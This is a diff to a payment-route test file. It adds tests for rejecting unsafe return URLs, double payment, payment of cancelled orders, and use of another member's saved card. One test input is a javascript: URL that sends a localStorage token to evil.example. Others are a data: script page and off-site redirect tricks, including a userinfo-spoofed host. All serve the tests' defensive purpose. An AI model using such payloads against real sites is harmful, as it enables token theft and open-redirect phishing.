@@ -1,13 +1,14 @@
 // @vitest-environment node
 import { describe, expect, it } from 'vitest';
 import { isEnvelopeReply, unwrapEnvelope } from './envelope';
-import { ordersOf } from './order_store';
+import { cancelOrder, ordersOf } from './order_store';
 import { orderSubmitRoutes } from './routes_order_submit';
 import { payOpenRoutes, payRoutes } from './routes_pay';
+import { paymentMethodRoutes } from './routes_payment_method';
 import type { RouteContext } from './route_types';
 
 const BASE = 'http://127.0.0.1:1';
-const all = { ...orderSubmitRoutes, ...payRoutes, ...payOpenRoutes };
+const all = { ...orderSubmitRoutes, ...payRoutes, ...payOpenRoutes, ...paymentMethodRoutes };
 /** Each token names a member of its own; "pay-seeded" the fixture member. */
 const memberOf = (token: string) => (token === 'pay-seeded' ? 10001 : 1000 + token.charCodeAt(token.length - 1));
 
@@ -109,6 +110,90 @@ describe('the stand-in payments', () => {
     expect(paid('pay-f', c.orderNo)).toBe(false);
     expect(call('/h5/pay/act', { action: 'h5pay', orderNo: c.orderNo, token: 'pay-f' }).ok).toBe(true);
     expect(paid('pay-f', c.orderNo)).toBe(true);
+  });
+
+  it.each([
+    ['a script', 'javascript:fetch("//evil.example/?"+localStorage.token)'],
+    ['a script in another case, after a space', ' JavaScript:alert(1)'],
+    ['a data page', 'data:text/html,<script>alert(1)</script>'],
+    ['another site', 'https://evil.example/h5/#/payerMaxEnd'],
+    ['another site behind a user name of the H5 host', 'http://127.0.0.1:1@evil.example/h5/#/payerMaxEnd'],
+    ['an address that does not parse', 'http://'],
+  ])('refuses to start a trade whose front page is %s', (_, frontUrl) => {
+    const o = order('pay-h');
+    for (const path of ['/customer/pay/common/app', '/customer/pay/payermax/app', '/customer/pay/paypal/app'])
+      expect(
+        call(path, { orderNo: o.orderNo, methodNo: path.includes('paypal') ? 'M-PAYPAL' : 'M-CARD', frontUrl }, 'pay-h'),
+      ).toMatchObject({
+        code: 400,
+      });
+    // The H5 site's own end page, or none, starts.
+    const start = call(
+      '/customer/pay/payermax/app',
+      { orderNo: o.orderNo, methodNo: 'M-CARD', frontUrl: `${BASE}/h5/#/payerMaxEnd` },
+      'pay-h',
+    );
+    expect(call('/h5/pay/act', { action: 'look', trade: tradeOf(start.redirectUrl, 'trade') }).frontUrl).toBe(`${BASE}/h5/#/payerMaxEnd`);
+  });
+
+  it('pays an order once: a second trade on it is refused when it would pay, and says why', () => {
+    const o = order('pay-i');
+    const first = tradeOf(call('/customer/pay/common/app', { orderNo: o.orderNo, methodNo: 'M-CARD' }, 'pay-i').redirectUrl, 'trade');
+    const second = tradeOf(call('/customer/pay/payermax/app', { orderNo: o.orderNo, methodNo: 'M-CARD' }, 'pay-i').redirectUrl, 'trade');
+    const paypal = tradeOf(call('/customer/pay/paypal/app', { orderNo: o.orderNo, methodNo: 'M-PAYPAL' }, 'pay-i').redirectUrl, 'token');
+    call('/h5/pay/act', { action: 'approve', trade: paypal });
+    expect(call('/h5/pay/act', { action: 'pay', trade: first })).toEqual({ ok: true, status: 'paid' });
+    expect(call('/h5/pay/act', { action: 'pay', trade: second })).toEqual({
+      ok: false,
+      status: 'failed',
+      message: 'The order is paid already',
+    });
+    expect(call('/customer/pay/paypal/capture', null, 'pay-i', `tradeNo=${paypal}`)).toMatchObject({
+      busCode: 'PAY_FAILED',
+      busMessage: 'The order is paid already',
+    });
+    expect(call('/h5/pay/act', { action: 'look', trade: second }).status).toBe('failed');
+    expect(call('/h5/pay/act', { action: 'h5pay', orderNo: o.orderNo, token: 'pay-i' })).toEqual({
+      ok: false,
+      message: 'The order is paid already',
+    });
+    expect(paid('pay-i', o.orderNo)).toBe(true);
+  });
+
+  it('never pays a cancelled order, however its trade was started before the cancel', () => {
+    const o = order('pay-j');
+    const trade = tradeOf(call('/customer/pay/common/app', { orderNo: o.orderNo, methodNo: 'M-CARD' }, 'pay-j').redirectUrl, 'trade');
+    const paypal = tradeOf(call('/customer/pay/paypal/app', { orderNo: o.orderNo, methodNo: 'M-PAYPAL' }, 'pay-j').redirectUrl, 'token');
+    call('/h5/pay/act', { action: 'approve', trade: paypal });
+    expect(cancelOrder(memberOf('pay-j'), o.orderNo, null, null)).toMatchObject({ stage: 'cancelled' });
+    const refusal = { ok: false, status: 'failed', message: 'The order has been cancelled' };
+    expect(call('/h5/pay/act', { action: 'pay', trade })).toEqual(refusal);
+    expect(call('/customer/pay/paypal/capture', null, 'pay-j', `tradeNo=${paypal}`)).toMatchObject({
+      busMessage: 'The order has been cancelled',
+    });
+    expect(call('/h5/pay/act', { action: 'h5pay', orderNo: o.orderNo, token: 'pay-j' }).ok).toBe(false);
+    for (const [path, methodNo] of [
+      ['/customer/pay/common/app', 'M-CARD'],
+      ['/customer/pay/paypal/app', 'M-PAYPAL-LINKED'],
+    ])
+      expect(call(path, { orderNo: o.orderNo, methodNo }, 'pay-j')).toMatchObject({ busMessage: 'The order has been cancelled' });
+    expect(ordersOf(memberOf('pay-j')).find((x) => x.orderNo === o.orderNo)?.stage).toBe('cancelled');
+    expect(paid('pay-j', o.orderNo)).toBe(false);
+  });
+
+  it("pays with a saved card only when it is one of the member's cards now", () => {
+    const o = order('pay-k');
+    const cardPay = (paymentBindId: string) =>
+      call('/customer/pay/alipay/cardPay/app', { orderNo: o.orderNo, methodNo: 'M-ALI-BOUND', paymentBindId }, 'pay-k');
+    const notSaved = { busCode: 'PAY_FAILED', busMessage: 'This card is not saved to your account' };
+    expect(cardPay('BIND-OF-SOMEONE-ELSE')).toMatchObject(notSaved);
+    expect(call('/member/payment/unbindPaymentCard', { bindPaymentId: 'BIND-4242' }, 'pay-k')).toBe(true);
+    expect(cardPay('BIND-4242')).toMatchObject(notSaved);
+    expect(paid('pay-k', o.orderNo)).toBe(false);
+    // Another member's removal leaves this one's card.
+    expect(call('/member/payment/unbindPaymentCard', { bindPaymentId: 'BIND-5454' }, 'pay-l')).toBe(true);
+    expect(cardPay('BIND-5454')).toMatchObject({ redirectUrl: null });
+    expect(paid('pay-k', o.orderNo)).toBe(true);
   });
 
   it('lists a method of every channel, card and pay at store first, amounts in cents', () => {
